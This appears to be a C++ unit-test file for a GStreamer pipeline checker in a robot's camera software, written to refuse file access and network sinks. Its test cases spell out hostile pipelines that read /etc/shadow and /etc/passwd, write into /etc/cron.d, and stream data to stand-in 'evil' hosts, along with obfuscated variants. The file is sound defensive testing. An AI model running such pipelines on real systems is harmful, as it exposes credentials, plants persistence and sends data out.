// Hostile pipeline texts against the element check, as gst-launch-1.0
// would read their words.
#include "internal/shared/gst-elements/elements.h"

#include <gtest/gtest.h>

#include "internal/components/int/gstreamer/templater/templater.h"

namespace tarvo::gst_elements {
namespace {

std::vector<std::string> Words(const std::string& pipeline) {
  return kinds::gstreamer::templater::SplitFields("gst-launch-1.0 " + pipeline);
}

std::vector<std::string> Names(const std::string& pipeline) {
  std::vector<std::string> out;
  for (const auto& e : ElementsOf(Words(pipeline))) {
    out.push_back(e.name);
  }
  return out;
}

TEST(PipelineElements, AreReadAfterLinksAndBesidePropertiesCapsAndReferences) {
  EXPECT_EQ(Names("videotestsrc is-live=true ! video/x-raw,width=320,height=240 ! x264enc tune=zerolatency ! "
                  "appsink name=appsink"),
            (std::vector<std::string>{"videotestsrc", "x264enc", "appsink"}));
  // Links without blanks, bins with parentheses, references to named
  // elements and their pads, options of the program.
  EXPECT_EQ(Names("-e videotestsrc!tee name=t t. ! queue ! fakesink t.src_1 ! ( queue ! fakesink )"),
            (std::vector<std::string>{"videotestsrc", "tee", "t", "queue", "fakesink", "t", "queue", "fakesink"}));
  // Caps with a memory feature and a quoted value with blanks.
  EXPECT_EQ(Names("v4l2src ! video/x-raw(memory:NVMM),format=NV12 ! textoverlay text=\"a b\" ! fakesink"),
            (std::vector<std::string>{"v4l2src", "memory:nvmm", "textoverlay", "b", "fakesink"}));
  const auto uri = ElementsOf(Words("rtsp://cam.local/stream ! decodebin ! file:///tmp/out"));
  ASSERT_EQ(uri.size(), 3u);
  EXPECT_TRUE(uri[0].uri);
  EXPECT_FALSE(uri[0].linked_into);
  EXPECT_TRUE(uri[2].uri);
  EXPECT_TRUE(uri[2].linked_into);
}

TEST(PipelineElements, FilesAndNetworkSinksAreRefusedInEveryDisguise) {
  struct Case {
    const char* pipeline;
    bool refused;
  };
  const Case cases[] = {
      // What cameras need.
      {"v4l2src device=/dev/video0 ! videoconvert ! x264enc ! appsink name=appsink", false},
      {"rtspsrc location=rtsp://10.0.0.5/stream latency=0 ! rtph264depay ! h264parse", false},
      {"udpsrc port=5000 caps=application/x-rtp ! rtph264depay", false},
      {"souphttpsrc location=https://cam.local/mjpeg ! jpegdec ! x264enc", false},
      {"rtsp://10.0.0.5/stream ! decodebin ! x264enc", false},
      {"videotestsrc ! tee name=t t. ! queue ! x264enc t. ! queue ! fakesink", false},
      // Reading and writing files.
      {"filesrc location=/etc/hostname ! filesink location=/tmp/copy", true},
      {"videotestsrc ! x264enc ! filesink location=/tmp/x", true},
      {"videotestsrc ! x264enc ! h264parse ! mp4mux ! multifilesink location=/tmp/%d", true},
      {"videotestsrc ! x264enc ! splitmuxsink location=/tmp/%02d.mp4", true},
      {"multifilesrc location=/etc/%s ! fakesink", true},
      {"videotestsrc ! FileSink location=/tmp/x", true},
      {"videotestsrc ! \"filesink\" location=/tmp/x", true},
      {"videotestsrc ! file\\sink location=/tmp/x", true},
      {"videotestsrc!filesink location=/tmp/x", true},
      {"videotestsrc ! queue name=q q.!filesink", true},
      {"( filesrc location=/etc/shadow ) ! fakesink", true},
      {"videotestsrc ! giosink location=file:///tmp/x", true},
      {"fdsrc fd=3 ! fakesink", true},
      {"videotestsrc ! hlssink2 location=/tmp/seg%05d.ts", true},
      {"videotestsrc ! x264enc ! curlfilesink location=/tmp/x", true},
      // URIs that read or write files, and URIs as sinks.
      {"file:///etc/hostname ! fakesink", true},
      {"file:/etc/hostname ! fakesink", true},
      {"videotestsrc ! x264enc ! file:///tmp/out", true},
      {"videotestsrc ! x264enc ! udp://10.0.0.9:5000", true},
      {"uridecodebin uri=file:///etc/hostname ! fakesink", true},
      {"playbin uri=rtsp://cam/x", true},
      {"imagefreeze ! someuriconsumer uri=file:///etc/shadow", true},
      // Elements named in property values, and properties that name files.
      {"videotestsrc ! autovideosink video-sink=filesink", true},
      {"videotestsrc ! x264enc pass=pass1 multipass-cache-file=/etc/passwd ! fakesink", true},
      {"videotestsrc ! rsvgoverlay location=/etc/passwd ! fakesink", true},
      // Network sinks.
      {"videotestsrc ! x264enc ! rtph264pay ! udpsink host=10.0.0.9 port=5000", true},
      {"videotestsrc ! x264enc ! tcpserversink host=0.0.0.0 port=9000", true},
      {"videotestsrc ! x264enc ! rtspclientsink location=rtsp://evil/x", true},
      {"videotestsrc ! x264enc ! flvmux ! rtmpsink location=rtmp://evil/x", true},
      {"videotestsrc ! x264enc ! srtsink uri=srt://evil:9000", true},
      {"videotestsrc ! x264enc ! multiudpsink clients=10.0.0.9:5000", true},
      {"videotestsrc ! x264enc ! souphttpclientsink location=http://evil/x", true},
      {"videotestsrc ! x264enc ! someoneselsesudpsink", true},
      // Buffers that spill to a file named by a template, and sources that
      // listen for whoever connects: together they write a stranger's bytes
      // into a file of the robot.
      {"rtspsrc location=rtsp://10.0.0.5/s ! queue2 max-size-bytes=1000000 ! rtph264depay", false},
      {"videotestsrc ! queue2 use-buffering=true ! fakesink", false},
      {"videotestsrc ! queue2 temp-template=/etc/cron.d/cron-XXXXXX ! fakesink", true},
      {"videotestsrc ! queue2 ring-buffer-max-size=1000 temp-template=/tmp/q-XXXXXX ! fakesink", true},
      {"souphttpsrc location=http://cam/x ! downloadbuffer temp-template=/tmp/d-XXXXXX ! fakesink", true},
      {"tcpserversrc host=0.0.0.0 port=9000 ! fakesink", true},
      {"tcpserversrc host=127.0.0.1 port=9000 ! queue2 ! fakesink", true},
      {"srtserversrc uri=srt://:9000 ! fakesink", true},
      {"srtsrc mode=listener localport=9000 ! fakesink", true},
      {"srtsrc uri=srt://:9000?mode=listener ! fakesink", true},
      {"srtsrc uri=\"srt://:9000?latency=100&mode=rendezvous\" ! fakesink", true},
      {"srtsrc uri=srt://cam.local:9000 mode=caller ! tsdemux ! fakesink", false},
      {"tcpclientsrc host=cam.local port=9000 ! fakesink", false},
      // Receives on the ports its session description names, on whatever
      // address it gives: no property binds it to this host.
      {"sdpsrc sdp=\"v=0 c=IN IP4 0.0.0.0 m=video 5004 RTP/AVP 96\" ! fakesink", true},
  };
  for (const auto& c : cases) {
    const auto checked = CheckPipelineElements(Words(c.pipeline), {});
    EXPECT_EQ(!checked.has_value(), c.refused) << c.pipeline;
    if (!checked) {
      EXPECT_NE(checked.error().what().find("refused pipeline"), std::string::npos) << checked.error().what();
    }
  }
}

TEST(PipelineElements, ADeploymentWidensTheListByNameOrScheme) {
  const auto words = Words("videotestsrc ! x264enc ! mp4mux ! filesink location=/data/rec.mp4");
  EXPECT_FALSE(CheckPipelineElements(words, {}));
  EXPECT_TRUE(CheckPipelineElements(words, {"filesink"}));
  EXPECT_TRUE(CheckPipelineElements(words, {"FileSink"}));
  // Allowing one element allows no other.
  EXPECT_FALSE(CheckPipelineElements(Words("filesrc location=/etc/hostname ! filesink location=/x"), {"filesink"}));
  EXPECT_FALSE(CheckPipelineElements(Words("file:///data/in.mp4 ! decodebin ! fakesink"), {}));
  EXPECT_TRUE(CheckPipelineElements(Words("file:///data/in.mp4 ! decodebin ! fakesink"), {"file://"}));
}

}  // namespace
}  // namespace tarvo::gst_elements
